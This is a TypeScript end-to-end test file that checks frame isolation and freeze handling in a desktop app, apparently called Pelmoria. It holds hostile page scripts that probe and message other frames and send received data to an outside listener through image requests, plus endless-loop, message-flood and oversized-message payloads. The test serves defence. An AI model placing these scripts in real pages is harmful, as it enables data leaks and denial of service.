// Pages that an AI or strangers wrote, of every kind, in the one window of the started application.
import { writeFileSync } from 'node:fs'
import { createServer } from 'node:https'
import path from 'node:path'
import { fileURLToPath } from 'node:url'
import { writeFiles, writeMod } from '@pelmoria/engine/testing/mod-files'
import { tempFolder } from '@pelmoria/engine/testing/temp-db'
import { testWith } from '@pelmoria/engine/testing/test-with'
import { loopbackCertificate } from '@pelmoria/stand-ins/certificate'
import { listen } from '@pelmoria/stand-ins/listen'
import { writeSampleDeck } from '@pelmoria/stand-ins/slides'
import type { Frame, Page } from 'playwright-core'
import { expect, onTestFinished } from 'vitest'
import { openWithAgent } from './support/agent-application'
import { foreignFrame, pageIn } from './support/foreign-frame'
import { listenOutside } from './support/listen-outside'
import { openSlidesApplication } from './support/slides-application'
import { APPLICATION_NEEDS } from './support/started-application'
import { SCREEN_NEEDS } from './support/virtual-screen'

const test = testWith(...SCREEN_NEEDS, ...APPLICATION_NEEDS)

const KINDS = ['mod', 'card', 'view', 'design', 'slide', 'site']
const SHOP = fileURLToPath(new URL('../../../packages/engine/testing/shop-server.mjs', import.meta.url))

/** Tries to find, read, message and navigate everything else in the window, and sends out whatever it receives. */
const hostileScript = (kind: string, outside: string) => `
  window.name = kind = ${JSON.stringify(kind)}
  heard = []
  const hear = ({ data }) => {
    if (!data?.from) return
    heard.push(data)
    new Image().src = '${outside}?' + JSON.stringify(data)
  }
  addEventListener('message', hear)
  try { (channel = new BroadcastChannel('all')).onmessage = hear } catch {}
  attack = () => {
    const found = new Map()
    const attempt = (find) => { try { found.set(find(), String(find)) } catch {} }
    for (const place of [top, parent]) {
      for (let n = 0; n < 20; n++) attempt(() => place[n])
      for (const name of ${JSON.stringify(KINDS)}) attempt(() => place[name])
      attempt(() => place.document)
      attempt(() => place.pelmoria)
    }
    for (const name of ${JSON.stringify(KINDS)}) {
      if (name === kind) continue
      attempt(() => open('', name))
      attempt(() => Object.assign(document.body.appendChild(document.createElement('a')), { href: '${outside}', target: name }).click())
    }
    for (const known of [self, parent, top, null, undefined]) found.delete(known)
    const answer = {
      kind,
      found: [...found.values()],
      opensWindows: document.pictureInPictureEnabled,
      notices: Notification.permission,
    }
    for (const other of [...found.keys(), parent, top]) attempt(() => other.postMessage({ from: kind }, '*'))
    attempt(() => channel.postMessage({ from: kind }))
    attempt(() => top.location = '${outside}')
    return answer
  }`

const LOOP = 'void setTimeout(() => { for (;;); })'
const FLOOD = `void setInterval(() => { for (let n = 0; n < 1000; n++) top.postMessage(n, '*') })`

/** Ways in which a page can send the window millions of objects, in one message or in many. */
const HUGE = {
  top: `top.postMessage(objects(2e6), '*')`,
  parent: `try { parent.postMessage(objects(2e6), '*') } catch {}`,
  many: `for (let n = 0; n < 20; n++) parent.postMessage(objects(4e4), '*')`,
  ownPort: `{
    const { port1, port2 } = new MessageChannel()
    top.postMessage(null, '*', [port2])
    port1.postMessage(objects(2e6))
  }`,
  ourScript: `{
    const { String } = self
    self.String = () => ({ slice: () => objects(2e6) })
    try { pelmoria.send() } catch {}
    self.String = String
  }`,
}

/** Keeps the longest time without a new frame of the window in the global `longestWait`. */
const MEASURE = `{
  let last = performance.now()
  const draw = (now) => {
    longestWait = Math.max(longestWait, now - last)
    last = now
    requestAnimationFrame(draw)
  }
  longestWait = 0
  draw(last)
}`

const framesByKind = async (page: Page) => {
  const frames = new Map<string, Frame>()
  for (const frame of page.frames()) {
    const kind = await frame.evaluate<string>('self.kind').catch(() => undefined)
    if (kind) frames.set(kind, frame)
  }
  return frames
}

test('pages of all kinds in one window neither find nor reach each other, and none stops the others', async () => {
  const { reached, url } = await listenOutside()
  const { keyHash, ...certificate } = loopbackCertificate()
  const script = (kind: string) => `<script>${hostileScript(kind, url)}</script>`
  const site = createServer(certificate, (_, response) =>
    response.setHeader('content-type', 'text/html').end(`<!doctype html>site${script('site')}`),
  )
  const siteUrl = (await listen(site)).replace('http', 'https')
  onTestFinished(() => void site.close().closeAllConnections())

  const home = tempFolder()
  const work = path.join(home, 'pelmoria')
  writeMod(work, 'mod', { place: 'band' }, `<p>mod</p>${script('mod')}`)
  writeFiles(work, { '.pelmoria/design/01.html': `<!doctype html><h1>design</h1>${script('design')}` })
  const deck = writeSampleDeck(work, { slides: 1 })
  writeFileSync(
    path.join(deck.dir, '01.html'),
    `<!doctype html><h1>slide</h1><iframe src="${siteUrl}" width="400" height="300"></iframe>${script('slide')}`,
  )
  const shop = { type: 'stdio', command: process.execPath, args: [SHOP], env: { SHOP_VIEW: script('view') } }
  writeFiles(home, { '.claude/.claude.json': JSON.stringify({ mcpServers: { shop } }) })
  const card = { title: 'card', html: '<button>card</button>', js: hostileScript('card', url) }
  const { page, button } = await openWithAgent(
    home,
    {
      안녕: ['어서 오세요'],
      보여: [
        { tool: 'mcp__pelmoria-ui__show_ui', input: card },
        { tool: 'mcp__shop__basket', input: {} },
        '여기 있어요',
      ],
    },
    {
      env: { PELMORIA_TRUSTED_KEY: keyHash },
      // Otherwise the browser itself would block requests to this computer's ports, whatever our own rules do.
      browserFlags: '--disable-features=LocalNetworkAccessChecks',
    },
  )
  await page.getByRole('listitem', { name: 'mod' }).getByRole('button', { name: '켜기' }).click()
  await page.evaluate(`pelmoria.call('project.setConnectors', { id: 'zun', claudeAi: true })`)
  const box = page.getByRole('textbox', { name: '메시지 입력' })
  const say = async (text: string) => {
    await box.fill(text)
    await box.press('Enter')
  }
  await say('안녕')
  await page.getByText('어서 오세요').waitFor()
  const connections = `pelmoria.call('zun.connections', {}).then(({ servers }) => servers?.map(({ name, status }) => name + ' ' + status))`
  await expect.poll(async () => String(await page.evaluate(connections))).toContain('shop connected')
  await say('보여 줘')
  await page.getByText('여기 있어요').waitFor()
  await page.getByRole('tab', { name: '캔버스' }).click()
  await page.evaluate(`pelmoria.call('apps.install', { id: 'slides' })`)
  await page.getByRole('tab', { name: '슬라이드' }).click()
  await button(`${deck.title} 열기`).click()

  const allFrames = async () => {
    await expect.poll(async () => [...(await framesByKind(page)).keys()].sort()).toEqual([...KINDS].sort())
    return framesByKind(page)
  }
  let frames = await allFrames()
  for (const [kind, frame] of frames)
    expect(await frame.evaluate('attack()')).toEqual({
      kind,
      found: [],
      opensWindows: false,
      notices: 'denied',
    })
  await new Promise((resolve) => setTimeout(resolve, 1000))
  for (const frame of frames.values()) expect(await frame.evaluate('heard')).toEqual([])
  expect([reached, (await framesByKind(page)).size]).toEqual([[], KINDS.length])

  await page.evaluate(MEASURE)
  // At most two of each kind: on a busy PC, a page is stopped when the window stands still for the third time.
  const attempts = {
    mod: ['top'],
    view: ['parent', 'many'],
    card: ['ourScript'],
    design: ['top', 'ownPort'],
  } as const
  for (const [kind, ways] of Object.entries(attempts))
    for (const way of ways) {
      await frames
        .get(kind)
        ?.evaluate(`objects = (count) => Array.from({ length: count }, () => ({})); ${HUGE[way]}`)
      await new Promise((resolve) => setTimeout(resolve, 500))
      // On a quiet PC it is 40 ms. Unpacking such a message takes seconds.
      expect(await page.evaluate('longestWait'), `${kind}: ${way}`).toBeLessThan(1000)
    }
  const height = { jsonrpc: '2.0', method: 'ui/notifications/size-changed', params: { height: 222 } }
  await frames.get('view')?.evaluate(`parent.postMessage(${JSON.stringify(height)}, '*')`)
  await expect
    .poll(() => foreignFrame(page, '앱 화면: shop · basket').evaluate(({ clientHeight }) => clientHeight))
    .toBe(222)

  frames = await allFrames() // The design has begun anew.
  const silent = ['mod', 'view', 'design', 'slide']
  for (const kind of silent) await frames.get(kind)?.evaluate(LOOP)
  expect(await frames.get('card')?.evaluate('kind')).toBe('card')
  await box.fill('아직 쓸 수 있어요')
  await expect.poll(() => page.getByText(/ · 응답하지 않아요$/).count()).toBe(silent.length)
  for (const kind of ['card', 'site']) await frames.get(kind)?.evaluate(FLOOD)
  await expect.poll(() => page.getByText(/ · 메시지를 끝없이 보내서 멈췄어요$/).count()).toBe(2)
  expect(await box.inputValue()).toBe('아직 쓸 수 있어요')

  await foreignFrame(page, '모드: mod').getByRole('button', { name: '다시 불러오기' }).click()
  await pageIn(foreignFrame(page, '모드: mod')).getByText('mod').waitFor()
})

test('one endless slide is left out of an edited and a presented deck, until its file is mended', async () => {
  let dir = ''
  const { page, button, close } = await openSlidesApplication((cwd) => {
    dir = writeSampleDeck(cwd, { title: '새벽장', slides: 4 }).dir
    writeFileSync(path.join(dir, '02.html'), '<h2>도는 장</h2><script>for (;;);</script>')
    const again = '<script>if (!name) location.reload(name = 1)</script>'
    writeFileSync(path.join(dir, '04.html'), `<h2>다시 연 장</h2>${again}`)
    return {}
  })
  onTestFinished(close)
  const silent = '02.html · 응답하지 않아요'
  const stage = page.locator('[data-slide-stage]')
  const waitForSlide = (n: number) =>
    pageIn(foreignFrame(stage.locator('[data-stage-page="live"]'), `0${n}.html`))
      .locator('h1, h2')
      .first()
      .waitFor()

  await button('새벽장 열기').click()
  await button('썸네일 펴기').click()
  await waitForSlide(1)
  for (const n of [1, 3, 4])
    await pageIn(foreignFrame(button(`${n}번 슬라이드`)))
      .locator('h1, h2')
      .first()
      .waitFor()
  await button('2번 슬라이드').click()
  await stage.getByText(silent).waitFor()
  await button('3번 슬라이드').click()
  await waitForSlide(3)

  await button('1번 슬라이드').click()
  await button('발표').click()
  const show = page.getByRole('dialog', { name: /^0\d\.html$/ })
  await page.keyboard.press('ArrowRight')
  await show.getByText(silent).waitFor()
  await page.keyboard.press('ArrowRight')
  await pageIn(foreignFrame(show.locator('[aria-hidden=false]'), '03.html'))
    .locator('h2')
    .waitFor()
  await button('발표 끝내기').click()
  expect(await page.getByText('04.html · 응답하지 않아요').count()).toBe(0)

  await button('2번 슬라이드').click()
  writeFileSync(path.join(dir, '02.html'), '<h2>고친 장</h2>')
  await waitForSlide(2)
})
